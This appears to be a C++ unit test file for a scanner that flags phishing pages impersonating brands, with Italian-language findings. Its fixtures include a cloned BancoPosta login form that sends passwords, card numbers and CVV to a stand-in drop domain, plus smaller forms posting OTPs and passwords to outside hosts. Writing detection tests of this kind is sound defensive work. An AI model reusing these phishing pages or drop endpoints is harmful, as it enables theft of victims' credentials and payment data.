// The page checks for impersonation on real page shapes: a brand's own login,
// a clone of a bank's login elsewhere, shops and their payment services, news
// that names brands.

#include "scanner/checks/impersonation_checks.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "scanner/testing/recording_log.h"

namespace tavrion::scanner {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;
using testing::RecordingLog;

const LookalikeIndex& shipped_index() {
    static const LookalikeIndex index(all_protected_brands({}));
    return index;
}

const Finding kCredentialForm{"Modulo Credenziali Sospetto", "-50"};
const Finding kBrandMismatch{"Brand Impersonato", "-50"};

// The quiet clone of a bank's login: a title with the brand, password, card
// number and CVV posting to another domain, a privacy footer.
constexpr const char* kCloneLogin = R"(<!doctype html><html><head>
<title>BancoPosta – Accesso</title><meta charset="utf-8"></head><body>
<img class="brand-logo" src="/img/bp.png" alt="BancoPosta">
<h1>Accedi al tuo conto</h1>
<form method="post" action="https://collect.example-drop.ru/gate.php">
  <label for="u">Nome utente</label><input id="u" name="username">
  <label for="p">Password</label><input id="p" name="pw" type="password">
  <label>Numero carta <input name="card_number" inputmode="numeric"></label>
  <input name="cvv2" placeholder="CVV">
  <button>Accedi</button>
</form>
<footer><a href="/privacy">Privacy Policy</a> P. IVA 01114601006</footer>
</body></html>)";

struct PageCase {
    const char* why;
    const char* url;
    std::string html;
    std::vector<Finding> findings;
};

std::string login_posting_to(const std::string& action, const std::string& title = "Accesso") {
    return "<html><head><title>" + title + "</title></head><body><form action=\"" + action +
           "\"><input name=\"user\"><input type=\"password\" name=\"pass\"></form></body></html>";
}

TEST(ImpersonationChecks, FormsAndBrandNamesJudgedByWhereTheyLead) {
    const std::vector<PageCase> cases = {
        {"the brand's own login",
         "https://idp.poste.it/jod-fs/login",
         login_posting_to("/jod-fs/login", "Poste Italiane - Accedi"),
         {}},
        {"the same brand's other domain",
         "https://www.posteitaliane.it/",
         login_posting_to("https://idp.poste.it/login", "Poste Italiane"),
         {}},
        {"Google's sign-in on its country domain",
         "https://accounts.google.de/",
         login_posting_to("https://accounts.google.com/signin", "Google Accounts"),
         {}},
        {"the clone",
         "https://bancoposta-sicurezza.it/",
         kCloneLogin,
         {kCredentialForm, kBrandMismatch}},
        {"a shop's checkout to its own payment sub-domain",
         "https://www.shop-esempio.it/cassa",
         "<title>Cassa</title><form action=\"https://pay.shop-esempio.it/charge\">"
         "<input autocomplete=\"cc-number\" name=\"n\"><input autocomplete=\"cc-csc\" name=\"c\">"
         "</form>",
         {}},
        {"a checkout to a payment service, no brand named",
         "https://www.shop-esempio.it/cassa",
         "<title>Pagamento ordine</title><form action=\"https://checkout.stripe.com/pay\">"
         "<input name=\"cardnumber\"><input name=\"cvc\"></form>",
         {}},
        {"a password sent over plain http",
         "https://forum.esempio.it/",
         login_posting_to("http://forum.esempio.it/login"),
         {kCredentialForm}},
        {"a one-time code sent elsewhere",
         "https://conto-esempio.it/",
         "<form action=\"https://raccolta.example/otp\"><label>Codice OTP <input name=\"c\">"
         "</label></form>",
         {kCredentialForm}},
        {"a form written by script",
         "https://esempio.it/",
         "<script>var f=document.createElement('form');f.action='https://x.example/';"
         "f.innerHTML='<input name=password>';</script>",
         {kCredentialForm}},
        {"news that names a brand, asking for nothing",
         "https://www.giornale-esempio.it/",
         "<title>Apple presenta il nuovo iPhone</title><h1>Apple, tutte le novità</h1>"
         "<form action=\"https://newsletter.example/\"><input type=\"email\"></form>",
         {}},
        {"a brand named where the page asks for a password",
         "https://secure-login.example/",
         login_posting_to("/login", "Accedi a PayPal"),
         {kBrandMismatch}},
        {"search and newsletter fields are no secrets",
         "https://esempio.it/",
         "<form action=\"https://altro.example/\"><input name=\"shipping\"><input name=\"q\">"
         "<input type=\"hidden\" name=\"pin\"></form>",
         {}},
        {"a short brand name counts only written as the brand writes it",
         "https://tracking-esempio.it/",
         "<title>il dhl del mese</title><h1>DHL Express</h1>" + login_posting_to("/x"),
         {kBrandMismatch}},
    };
    for (const PageCase& c : cases) {
        SCOPED_TRACE(c.why);
        ScanTally tally;
        RecordingLog log;
        check_impersonation(c.html, {.url = c.url, .protected_domains = &shipped_index()}, tally,
                            log.sink());
        EXPECT_EQ(tally.findings, c.findings);
        EXPECT_EQ(log.lines.size(), c.findings.size());
    }
}

TEST(ImpersonationChecks, EvidenceNamesFieldsTargetTextAndTheBrandsDomain) {
    ScanTally tally;
    RecordingLog log;
    check_impersonation(kCloneLogin,
                        {.url = "https://bancoposta-sicurezza.it/",
                         .protected_domains = &shipped_index(),
                         .credential_form = 50,
                         .brand_mismatch = 45},
                        tally, log.sink());
    ASSERT_EQ(tally.findings.size(), 2u);
    EXPECT_THAT(tally.findings[0].evidence,
                ElementsAre("Campi: password, numero carta, CVV",
                            "Destinazione: collect.example-drop.ru (altro dominio)"));
    EXPECT_THAT(tally.findings[1].evidence, ElementsAre("Testo (titolo): \"BancoPosta – Accesso\"",
                                                        "Dominio del marchio: poste.it"));
    EXPECT_EQ(tally.findings[1].impact, "-45");
    EXPECT_EQ(tally.total_penalties, 95);
    EXPECT_THAT(
        log.lines,
        ElementsAre("[CRITICAL] Modulo che raccoglie password o dati di pagamento e li invia "
                    "fuori dal sito o in chiaro. Possibile furto di credenziali. (Penalità: -50)",
                    "[CRITICAL] La pagina si presenta con il nome di un marchio protetto, ma il "
                    "dominio non gli appartiene (poste.it). (Penalità: -45)"));
}

TEST(ImpersonationChecks, WithoutProtectedDomainsOnlyTheFormsAreJudged) {
    ScanTally tally;
    RecordingLog log;
    check_impersonation(kCloneLogin, {.url = "https://bancoposta-sicurezza.it/"}, tally,
                        log.sink());
    EXPECT_EQ(tally.findings, std::vector<Finding>{kCredentialForm});
    ScanTally nothing;
    check_impersonation("", {.url = "https://esempio.it/"}, nothing, log.sink());
    EXPECT_THAT(nothing.findings, IsEmpty());
}

}  // namespace
}  // namespace tavrion::scanner
